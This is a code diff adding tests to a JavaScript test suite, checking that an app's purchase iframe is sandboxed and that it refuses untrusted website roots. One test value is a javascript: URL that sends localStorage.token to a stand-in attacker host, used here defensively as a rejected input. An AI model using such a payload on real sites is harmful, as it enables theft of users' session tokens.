@@ -306,6 +306,24 @@ describe('the device', () => {
     expect(address.searchParams.get('auth_token')).not.toBe('');
     expect([address.searchParams.has('isAdditionalWardee'), address.searchParams.has('market')]).toEqual([false, false]);
     expect(frame().classList.contains('smartlook-hide')).toBe(true);
+    // The purchase runs its script and form on its own origin, and may neither move the app's window nor open others.
+    expect(frame().getAttribute('sandbox')).toBe('allow-scripts allow-forms allow-same-origin');
+  });
+
+  it.each([
+    ['a script address', 'javascript:fetch("https://evil.test/?"+localStorage.token)//'],
+    ['a foreign site', 'https://www.halvora.test.evil.test'],
+  ])('loads no purchase page, and asks for no web-site token, under a web-site root of %s', async (_case, root) => {
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
+    m.Config.getConfiguration().external = { companyWebsite: { rootUri: { default: root }, pricingPath: '/pricing' } };
+    await imei(IMEI.free)();
+    await until(() => activeSlide() === 'purchase', 'the purchase slide');
+    await settle(100);
+    expect(frame().getAttribute('src')).toBeNull();
+    expect(frame().hidden).toBe(true);
+    expect(api(`/guardian/${m.Auth.getGuardianId()}/website/auth/token`)).toEqual([]);
+    expect(warn).toHaveBeenCalledWith(expect.stringMatching(/^Refused the web-site root: /));
+    expect(notices()).toContain(text('Error.PurchasePageUnavailable'));
   });
 
   it('tells of an unknown device and offers to contact us', async () => {
